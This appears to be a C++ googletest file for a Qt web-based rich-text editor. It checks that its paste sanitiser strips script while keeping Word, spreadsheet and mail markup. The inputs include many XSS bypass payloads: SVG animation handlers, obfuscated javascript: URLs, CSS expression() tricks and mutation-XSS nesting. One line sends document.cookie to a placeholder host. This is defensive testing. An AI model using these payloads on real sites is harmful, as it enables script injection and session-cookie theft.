// HTML pasted into the rich body, as the page cleans it before it goes in: what could run, load
// or become an address stays out however it is written, what office and mail programs give
// stays.
#include "app/editor/EditorScripts.h"
#include "app/editor/WebHtmlEditor.h"
#include "tests/editor_web/EditorAnswers.h"

#include <QWebEngineView>

#include <gtest/gtest.h>

namespace {

// One pasted fragment and the exact body HTML the page's cleaning must return for it; both tables
// below are arrays of these and are run one row after another.
struct Cleaning {
    // Handed to SCOPED_TRACE in Expect so that a failing comparison names its row; a plain C
    // string lets the tables be built from literals.
    const char* Name;
    // Goes into the page whole: Cleaned wraps it with Tavrel::JsLiteral as the argument of
    // window.cleanPastedHtml, so no row has to escape its quotes or backslashes itself.
    QString Pasted;
    // Compared as a std::string, character for character, so the quote style of attributes, their
    // order, an added tbody or colgroup and the form of entities such as &nbsp; must all match. An
    // empty Kept, as in SvgAnimateMotionAndTransform, means nothing of the paste may stay.
    QString Kept; // the body's HTML that goes in
};

// Forms that known HTML sanitisers are tested with: each carries script or an address to open
// or load, by an attribute's name, by what an animation or a style turns it into, or by what
// the markup becomes when it is read a second time.
const Cleaning ScriptForms[] = {
    {"SvgSetMakesAHandler",
     R"h(<p>Hallo</p><svg width="100" height="40"><a><rect width="100" height="40"></rect>)h"
     R"h(<set attributeName="onmouseover" to="fetch('http://127.0.0.1:1/?'+document.cookie)">)h"
     R"h(</set><text x="5" y="20">Klick</text></a></svg>)h",
     "<p>Hallo</p>"},
    {"SvgAnimateMakesAnAddress",
     R"h(<p>Hallo</p><svg><a><animate attributeName="href" values="javascript:alert(1)"></animate>)h"
     R"h(<text x="5" y="20">Klick</text></a></svg>)h",
     "<p>Hallo</p>"},
    {"SvgAnimateMotionAndTransform",
     R"h(<svg><a xlink:href="#x"><animateMotion path="M0,0" begin="0s" onbegin="alert(1)"/>)h"
     R"h(<animateTransform attributeName="transform" by="javascript:alert(1)"/>)h"
     R"h(<animate attributeName="xlink:href" from="#x" to="javascript:alert(1)"/></a></svg>)h",
     ""},
    {"SvgLinkAndScript",
     R"h(<svg><a xlink:href="javascript:alert(1)"><text>x</text></a><script>alert(1)</script>)h"
     R"h(<foreignObject><p onclick="alert(1)">y</p></foreignObject></svg>z)h",
     "z"},
    {"MathLink", R"h(<math><mi xlink:href="javascript:alert(1)">x</mi></math>y)h", "y"},
    {"Handlers",
     R"h(<p onclick="alert(1)" ONMOUSEOVER="alert(2)">a <b onfocus="alert(3)">b</b></p>)h",
     "<p>a <b>b</b></p>"},
    {"ScriptAddresses",
     R"h(<a href="javascript:alert(1)">a</a><a href="JaVaScRiPt:alert(1)">b</a>)h"
     R"h(<a href=" &#14; javascript:alert(1)">c</a><a href="java&#x09;script:alert(1)">d</a>)h"
     R"h(<a href="jav&#x0A;ascript:alert(1)">e</a><a href="java&#0;script:alert(1)">f</a>)h"
     R"h(<a href="javascript&colon;alert(1)">g</a><a href="vbscript:msgbox(1)">h</a>)h"
     R"h(<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">i</a>)h",
     "<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a><a>f</a><a>g</a><a>h</a><a>i</a>"},
    {"Pictures",
     R"h(<img src="x" onerror="alert(1)"><img src="javascript:alert(1)">)h"
     R"h(<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img srcset="javascript:a 1x">)h"
     R"h(<img lowsrc="javascript:a" dynsrc="javascript:b"><img src=" data:image/png;base64,AA==">)h",
     R"h(<img src="x"><img><img><img><img><img src=" data:image/png;base64,AA==">)h"},
    {"FormsAndFrames",
     R"h(<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">Senden)h"
     R"h(</button><input type="image" src="x" formaction="javascript:alert(3)">)h"
     R"h(<isindex action="javascript:alert(4)" type="image"></form>)h"
     R"h(<iframe srcdoc="&lt;script&gt;alert(5)&lt;/script&gt;"></iframe>)h"
     R"h(<object data="javascript:alert(6)"></object><embed src="javascript:alert(7)">)h"
     R"h(<video poster="javascript:alert(8)"><source src="x.mp4"></video><audio src="x">)h"
     R"h(</audio><template><img src="x" onerror="alert(9)"></template>)h",
     "Senden"},
    {"StyleScript",
     R"h(<p style="width: expression(alert(1)); color: red">a</p>)h"
     R"h(<p style="background: url(javascript:alert(1))">b</p>)h"
     R"h(<p style="background-image: url( 'JAVASCRIPT:alert(1)' ); margin: 0">c</p>)h"
     R"h(<p style="-moz-binding: url(http://127.0.0.1:1/x.xml#x)">d</p>)h"
     R"h(<p style="behavior: url(x.htc)">e</p><p style="width: ex/**/pression(alert(1))">f</p>)h"
     R"h(<p style="width: \65 xpression(alert(1))">g</p>)h"
     R"h(<p style="width: ｅｘｐｒｅｓｓｉｏｎ(alert(1))">h</p>)h"
     R"h(<p style="background: -webkit-image-set('javascript:a' 1x)">i</p>)h"
     R"h(<p style="color: red; x: expression(alert(1)">j</p>)h",
     R"h(<p style="color: red;">a</p><p>b</p><p style="margin: 0;">c</p><p>d</p><p>e</p>)h"
     R"h(<p>f</p><p>g</p><p>h</p><p>i</p><p style="color: red;">j</p>)h"},
    {"StylesThatOnlyStyle",
     R"h(<p style="background: url(http://example.org/bild.png) no-repeat; color: #336699">a</p>)h"
     R"h(<p style="font-family: 'Segoe UI', sans-serif; color: rgb(0, 128, 0)">b</p>)h",
     R"h(<p style="background: url(http://example.org/bild.png) no-repeat; color: #336699">a</p>)h"
     R"h(<p style="font-family: 'Segoe UI', sans-serif; color: rgb(0, 128, 0)">b</p>)h"},
    {"OtherAddresses",
     R"h(<table background="javascript:alert(1)"><tr><td background="x.png">1</td></tr></table>)h"
     R"h(<blockquote cite="javascript:alert(1)">q</blockquote><a href="http://x.org/" )h"
     R"h(ping="http://127.0.0.1:1/" target="_blank">l</a>)h",
     R"h(<table><tbody><tr><td background="x.png">1</td></tr></tbody></table>)h"
     R"h(<blockquote>q</blockquote><a href="http://x.org/" target="_blank">l</a>)h"},
    // Markup that the page would read differently the second time, inside the body.
    {"ReadAgain",
     R"h(<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>)h"
     R"h(<noembed><img src=x onerror=alert(2)></noembed>)h"
     R"h(<math><mtext><table><mglyph><style><img src=x onerror=alert(3)></style></mglyph>)h"
     R"h(</table></mtext></math><!--<img src=x onerror=alert(4)>-->)h"
     R"h(<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(5)>)h",
     "<p></p>"},
    {"NamesOfThePage",
     R"h(<img name="body" src="a"><img id="execCommand" src="b"><a name="teil2">t</a>)h"
     R"h(<div data-paste-end="">d</div>)h",
     R"h(<img src="a"><img src="b"><a name="teil2">t</a><div>d</div>)h"},
    {"Links",
     R"h(<a href="mailto:ann@example.org">m</a><a href="#teil2">f</a><a href="/pfad/a.html">r</a>)h"
     R"h(<a href="file:///C:/Users/a/Dokument.docx">d</a><a href="tel:+49301234">t</a>)h",
     R"h(<a href="mailto:ann@example.org">m</a><a href="#teil2">f</a><a href="/pfad/a.html">r</a>)h"
     R"h(<a href="file:///C:/Users/a/Dokument.docx">d</a><a href="tel:+49301234">t</a>)h"},
};

// What word processors, spreadsheets and mail programs put on the clipboard: text, structure,
// inline styles and pictures stay, the programs' own markup goes.
const Cleaning OfficePastes[] = {
    {"WordProcessor",
     R"h(<html xmlns:v="urn:schemas-microsoft-com:vml" xmlns:o="urn:schemas-microsoft-com:office:office">)h"
     R"h(<head><meta http-equiv=Content-Type content="text/html; charset=utf-8">)h"
     R"h(<meta name=ProgId content=Word.Document><style><!-- p.MsoNormal {margin:0cm;} --></style>)h"
     R"h(</head><body lang=DE style='tab-interval:35.4pt'><!--StartFragment-->)h"
     R"h(<p class=MsoNormal><b><span style='font-size:14.0pt;mso-bidi-font-family:Calibri'>)h"
     R"h(Einladung</span></b><o:p></o:p></p><p class=MsoNormal>Liebe <i>Mitglieder</i>,)h"
     R"h(<span style='mso-spacerun:yes'>&nbsp; </span>am <u>Freitag</u>.<o:p></o:p></p>)h"
     R"h(<p class=MsoListParagraphCxSpFirst style='text-indent:-18.0pt;mso-list:l0 level1 lfo1'>)h"
     R"h(<![if !supportLists]><span style='font-family:Symbol'>·<span style='font:7.0pt "Times )h"
     R"h(New Roman"'>&nbsp;&nbsp; </span></span><![endif]>Essen<o:p></o:p></p>)h"
     R"h(<p class=MsoNormal><a href="https://example.org/verein">Anmeldung</a><!--[if gte vml 1]>)h"
     R"h(<v:shape id="Bild_x0020_1" style='width:20pt;height:20pt'><v:imagedata )h"
     R"h(src="file:///C:/Temp/clip_image001.png" o:title=""/></v:shape><![endif]-->)h"
     R"h(<![if !vml]><img width=27 height=27 src="file:///C:/Temp/clip_image002.png" )h"
     R"h(v:shapes="Bild_x0020_1"><![endif]></p><table class=MsoTableGrid border=1 cellspacing=0 )h"
     R"h(cellpadding=0 style='border-collapse:collapse;border:none'><tr><td width=302 valign=top )h"
     R"h(style='width:226.5pt;padding:0cm 5.4pt 0cm 5.4pt'><p class=MsoNormal>Tisch 1<o:p></o:p>)h"
     R"h(</p></td></tr></table><!--EndFragment--></body></html>)h",
     R"h(<p class="MsoNormal"><b><span style="font-size:14.0pt;mso-bidi-font-family:Calibri">)h"
     R"h(Einladung</span></b></p><p class="MsoNormal">Liebe <i>Mitglieder</i>,)h"
     R"h(<span style="mso-spacerun:yes">&nbsp; </span>am <u>Freitag</u>.</p>)h"
     R"h(<p class="MsoListParagraphCxSpFirst" style="text-indent:-18.0pt;mso-list:l0 level1 lfo1">)h"
     R"h(<span style="font-family:Symbol">·<span style="font:7.0pt &quot;Times New Roman&quot;">)h"
     R"h(&nbsp;&nbsp; </span></span>Essen</p><p class="MsoNormal">)h"
     R"h(<a href="https://example.org/verein">Anmeldung</a><img width="27" height="27" )h"
     R"h(src="file:///C:/Temp/clip_image002.png"></p><table class="MsoTableGrid" border="1" )h"
     R"h(cellspacing="0" cellpadding="0" style="border-collapse:collapse;border:none"><tbody><tr>)h"
     R"h(<td width="302" valign="top" style="width:226.5pt;padding:0cm 5.4pt 0cm 5.4pt">)h"
     R"h(<p class="MsoNormal">Tisch 1</p></td></tr></tbody></table>)h"},
    {"Spreadsheet",
     R"h(<html xmlns:x="urn:schemas-microsoft-com:office:excel"><head><style>.xl65 )h"
     R"h({mso-number-format:"0\.00";}</style></head><body link="#0563C1"><table border=0 )h"
     R"h(cellpadding=0 cellspacing=0 width=192 style='border-collapse:collapse;width:144pt'>)h"
     R"h(<col width=64 span=3 style='width:48pt'><tr height=20 style='height:15.0pt'>)h"
     R"h(<!--StartFragment--><td height=20 width=64 style='height:15.0pt;width:48pt'>Name</td>)h"
     R"h(<td class=xl65 align=right width=64 x:num="12.5">12,50</td><td width=64 )h"
     R"h(style='font-weight:700;color:red' bgcolor="#FFFF00">Summe</td><!--EndFragment--></tr>)h"
     R"h(</table></body></html>)h",
     R"h(<table border="0" cellpadding="0" cellspacing="0" width="192" )h"
     R"h(style="border-collapse:collapse;width:144pt"><colgroup><col width="64" span="3" )h"
     R"h(style="width:48pt"></colgroup><tbody><tr height="20" style="height:15.0pt">)h"
     R"h(<td height="20" width="64" style="height:15.0pt;width:48pt">Name</td>)h"
     R"h(<td class="xl65" align="right" width="64">12,50</td><td width="64" )h"
     R"h(style="font-weight:700;color:red" bgcolor="#FFFF00">Summe</td></tr></tbody></table>)h"},
    {"OfficeSuite",
     R"h(<meta http-equiv="content-type" content="text/html; charset=utf-8"><title></title>)h"
     R"h(<style type="text/css">p { line-height: 115% }</style><table cellspacing="0" border="0">)h"
     R"h(<colgroup width="85"></colgroup><tr><td height="17" align="left" bgcolor="#FFFF00">)h"
     R"h(<b>Name</b></td><td align="right" sdval="12.5" sdnum="1031;0;0,00">12,50</td></tr>)h"
     R"h(</table><p style="line-height: 100%; margin-bottom: 0cm"><font face="Liberation Serif, )h"
     R"h(serif"><font size="3" style="font-size: 12pt"><b>Protokoll</b> vom <span )h"
     R"h(style="background: #ffff00">Montag</span></font></font></p><ol><li><p>Begrüßung</p>)h"
     R"h(</li></ol>)h",
     R"h(<table cellspacing="0" border="0"><colgroup width="85"></colgroup><tbody><tr>)h"
     R"h(<td height="17" align="left" bgcolor="#FFFF00"><b>Name</b></td><td align="right">)h"
     R"h(12,50</td></tr></tbody></table><p style="line-height: 100%; margin-bottom: 0cm">)h"
     R"h(<font face="Liberation Serif, serif"><font size="3" style="font-size: 12pt"><b>Protokoll)h"
     R"h(</b> vom <span style="background: #ffff00">Montag</span></font></font></p><ol><li><p>)h"
     R"h(Begrüßung</p></li></ol>)h"},
    {"MailProgram",
     R"h(<div class="moz-cite-prefix">Am 01.12.26 schrieb Ann:<br></div><blockquote type="cite" )h"
     R"h(cite="mid:1234@example.org"><pre class="moz-quote-pre" wrap="">Hallo &gt; alle</pre>)h"
     R"h(</blockquote><div class="moz-signature">-- <br><a href="mailto:ann@example.org">ann)h"
     R"h(</a></div><div dir="ltr" style="color: rgb(34, 34, 34); font-family: Arial, sans-serif;)h"
     R"h(">Guten Tag, <a href="https://example.org/x" target="_blank" )h"
     R"h(data-saferedirecturl="https://www.google.com/url?q=x">hier</a></div>)h",
     R"h(<div class="moz-cite-prefix">Am 01.12.26 schrieb Ann:<br></div><blockquote type="cite" )h"
     R"h(cite="mid:1234@example.org"><pre class="moz-quote-pre" wrap="">Hallo &gt; alle</pre>)h"
     R"h(</blockquote><div class="moz-signature">-- <br><a href="mailto:ann@example.org">ann)h"
     R"h(</a></div><div dir="ltr" style="color: rgb(34, 34, 34); font-family: Arial, sans-serif;)h"
     R"h(">Guten Tag, <a href="https://example.org/x" target="_blank">hier</a></div>)h"},
};

// Both tests run their rows through one editor and one loaded page, made before the suite's first
// test and deleted after its last. Each row reads only the string the page's cleaning returns, so
// a row sees nothing another row left behind in the result.
class PastedHtml : public ::testing::Test {
protected:
    // Runs once before the first test of the suite. The view is given a size and shown, then a
    // small document is set. Cleaned later calls window.cleanPastedHtml in this page, so that
    // function must be there once this document is set.
    static void SetUpTestSuite() {
        // Held by the static pointer and deleted in TearDownTestSuite. Googletest calls that
        // teardown even when tests in between have failed, so the editor is still deleted.
        editor = new Tavrel::WebHtmlEditor;
        editor->View()->resize(600, 400);
        editor->View()->show();
        // A body of one paragraph; the rows compare only what cleanPastedHtml returns, never this
        // body.
        editor->SetDocumentHtml(QStringLiteral("<html><body><p>start</p></body></html>"));
    }
    // Runs once after the last test of the suite; clearing the pointer leaves nothing dangling for
    // code that runs later.
    static void TearDownTestSuite() {
        delete editor;
        editor = nullptr;
    }
    // Runs the cleaning expression in the editor's page through Testing::InPage and turns the
    // answer into text with QVariant::toString. An answer that is not text, or is missing, becomes
    // an empty QString, which matches only a row whose Kept is empty.
    static QString Cleaned(const QString& html) {
        // The pasted HTML becomes a script literal through JsLiteral and is put in place of %1 by
        // a single QString::arg call, so a % inside the literal is not filled in a second time.
        return Testing::InPage(
                   *editor,
                   QStringLiteral("window.cleanPastedHtml(%1)").arg(Tavrel::JsLiteral(html)))
            .toString();
    }
    // Checks one row. Both sides are turned into std::string so that a mismatch prints both pieces
    // of HTML in full, as readable text.
    static void Expect(const Cleaning& row) {
        // Each failure reported inside carries the row's Name; the loops in the two tests give no
        // other sign of which row went wrong.
        SCOPED_TRACE(row.Name);
        // EXPECT_EQ and not ASSERT_EQ, so a wrong row is reported and the loop goes on to the
        // next. For example, the StyleScript row "a" must come back as style="color: red;": the
        // declaration with the expression is dropped, the other one stays, and it gains a closing
        // semicolon.
        EXPECT_EQ(Cleaned(row.Pasted).toStdString(), row.Kept.toStdString());
    }
    // Inline static, so the class needs no definition outside it. It is null before SetUpTestSuite
    // and after TearDownTestSuite, and the two tests use it only between those.
    static inline Tavrel::WebHtmlEditor* editor = nullptr;
};

} // namespace

// Every ScriptForms row, in table order, within one test. A row passes only when the cleaned HTML
// keeps the harmless text and markup around the dropped parts exactly, as with "<p>Hallo</p>" left
// from the two SVG rows.
TEST_F(PastedHtml, WhatCouldRunOrOpenStaysOutHoweverItIsWritten) {
    // Rows do not stop one another: a failing row is reported under its Name and the next row
    // still runs.
    for (const Cleaning& row : ScriptForms)
        Expect(row);
}

// The same loop over OfficePastes, where most of the pasted markup must stay. In the Spreadsheet
// row, for example, the cell keeps class, align and width but loses x:num. The parser wraps the
// col in a colgroup and the row in a tbody, and the style attributes come back with double quotes.
TEST_F(PastedHtml, WhatOfficeAndMailProgramsGiveStays) {
    // Each row goes through the same Expect as in the test above, so both tables are judged the
    // same way: an exact match with Kept.
    for (const Cleaning& row : OfficePastes)
        Expect(row);
}
